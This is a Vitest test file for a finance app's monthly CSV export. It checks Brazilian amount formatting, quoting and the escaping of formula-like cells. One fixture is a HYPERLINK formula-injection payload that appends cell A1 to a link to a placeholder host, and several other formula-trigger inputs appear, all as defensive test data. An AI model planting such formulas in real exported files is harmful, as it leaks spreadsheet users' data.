// @vitest-environment happy-dom
import { parse } from 'csv-parse/sync';
import { beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { erroCodigo } from '../device/tipos';
import { estadoInicial, type Rec, S, servicos } from './estado';
import { CABECALHO_CSV, celulaTexto, celulaValor, planilhaMes } from './planilha';
import { montarShell } from './shell';
import { ACT } from './tabelas';

const toasts = () => [...document.querySelectorAll('.toast')].map((t) => t.textContent);
const HYPERLINK = '=HYPERLINK("http://exemplo.invalid/?d="&A1;"Clique")';

const MES: Rec[] = [
  {
    id: 'l3',
    tipo: 'despesa',
    descricao: 'Gasolina "aditivada"',
    categoria: 'Combustível',
    vencimento: '2025-03-20',
    valor: 1234.5,
    pago: true,
    pagoEm: '2025-03-21',
    formaPgto: 'PIX',
  },
  {
    id: 'l1',
    tipo: 'receita',
    descricao: 'Poda; jardim da frente',
    categoria: 'Serviços',
    clienteId: 'c1',
    vencimento: '2025-03-05',
    valor: 8000,
    pago: false,
  },
  {
    id: 'l2',
    tipo: 'receita',
    descricao: HYPERLINK,
    vencimento: '2025-03-10',
    valor: 0.1,
    clienteId: 'sumiu',
  },
  { id: 'l4', tipo: 'despesa', descricao: '+55 67 3333-0000', vencimento: '2025-03-31', valor: 150 },
  { id: 'fora', tipo: 'receita', descricao: 'Abril', vencimento: '2025-04-01', valor: 10 },
  { id: 'sem', tipo: 'receita', descricao: 'Sem data', valor: 10 },
];

/** The file as a spreadsheet program reads it: a row per line, each cell as text. */
function ler(csv: string): string[][] {
  return parse(csv, { delimiter: ';', bom: true, relax_column_count: false });
}

beforeAll(() => montarShell());

beforeEach(() => {
  Object.assign(S, estadoInicial(), { clientes: [{ id: 'c1', nome: 'Dora Lima' }], lancamentos: MES });
  servicos.downloads = null;
  document.getElementById('toasts')!.innerHTML = '';
});

describe('the month spreadsheet', () => {
  it('reads back as the month’s entries by due date, with amounts a Brazilian spreadsheet understands', () => {
    const csv = planilhaMes('2025-03');
    expect(csv.startsWith('\uFEFF"Tipo";')).toBe(true);
    expect(csv.split('\r\n')).toHaveLength(5);
    const [cab, ...linhas] = ler(csv);
    expect(cab).toEqual(CABECALHO_CSV);
    expect(linhas).toEqual([
      [
        'Receita',
        'Poda; jardim da frente',
        'Serviços',
        'Dora Lima',
        '05/03/2025',
        '8000,00',
        'Em aberto',
        '',
        '',
      ],
      ['Receita', `'${HYPERLINK}`, '', 'Cliente', '10/03/2025', '0,10', 'Em aberto', '', ''],
      [
        'Despesa',
        'Gasolina "aditivada"',
        'Combustível',
        '',
        '20/03/2025',
        '-1234,50',
        'Pago',
        '21/03/2025',
        'PIX',
      ],
      ['Despesa', "'+55 67 3333-0000", '', '', '31/03/2025', '-150,00', 'Em aberto', '', ''],
    ]);
    const soma = linhas.reduce((s, l) => s + Number(l[5].replace(',', '.')), 0);
    expect(soma).toBeCloseTo(8000 + 0.1 - 1234.5 - 150, 2);
  });

  it('writes amounts bare and every text quoted, as the file format asks', () => {
    const csv = planilhaMes('2025-03');
    expect(csv).toContain(';-1234,50;');
    expect(csv).toContain('"Gasolina ""aditivada"""');
  });

  it.each([
    ['=1+1', `"'=1+1"`],
    ['+1', `"'+1"`],
    ['-1', `"'-1"`],
    ['@SUM(A1)', `"'@SUM(A1)"`],
    ['\tcmd', `"'\tcmd"`],
    ['\rcmd', `"'\rcmd"`],
    ['a=1', '"a=1"'],
    [null, '""'],
    [42, '"42"'],
  ])('keeps %j as text: %s', (v, esperado) => {
    expect(celulaTexto(v)).toBe(esperado);
  });

  it.each([
    [-150, '-150,00'],
    [1234567.891, '1234567,89'],
    [0, '0,00'],
    [-0.004, '0,00'],
  ])('writes the amount %d as %s', (v, esperado) => {
    expect(celulaValor(v)).toBe(esperado);
  });
});

describe('exporting the spreadsheet', () => {
  it('saves the finance month under its name and says so', async () => {
    const salvos: [string, unknown][] = [];
    servicos.downloads = { save: async (n, d) => void salvos.push([n, d]) };
    S.finMes = '2025-03';
    await ACT.exportCSV('', document.body, new Event('click'));
    expect(salvos).toEqual([['financeiro-2025-03.csv', planilhaMes('2025-03')]]);
    expect(toasts()).toEqual(['Planilha exportada']);
  });

  it.each<[string, Error, string[]]>([
    ['a cancelled share says nothing', erroCodigo('declined', 'Envio cancelado'), []],
    ['a failure says so', new Error('sem espaço'), ['Não foi possível exportar']],
  ])('%s', async (_caso, erro, esperado) => {
    vi.spyOn(console, 'error').mockImplementation(() => {});
    servicos.downloads = {
      save: async () => {
        throw erro;
      },
    };
    await ACT.exportCSV('', document.body, new Event('click'));
    expect(toasts()).toEqual(esperado);
  });
});
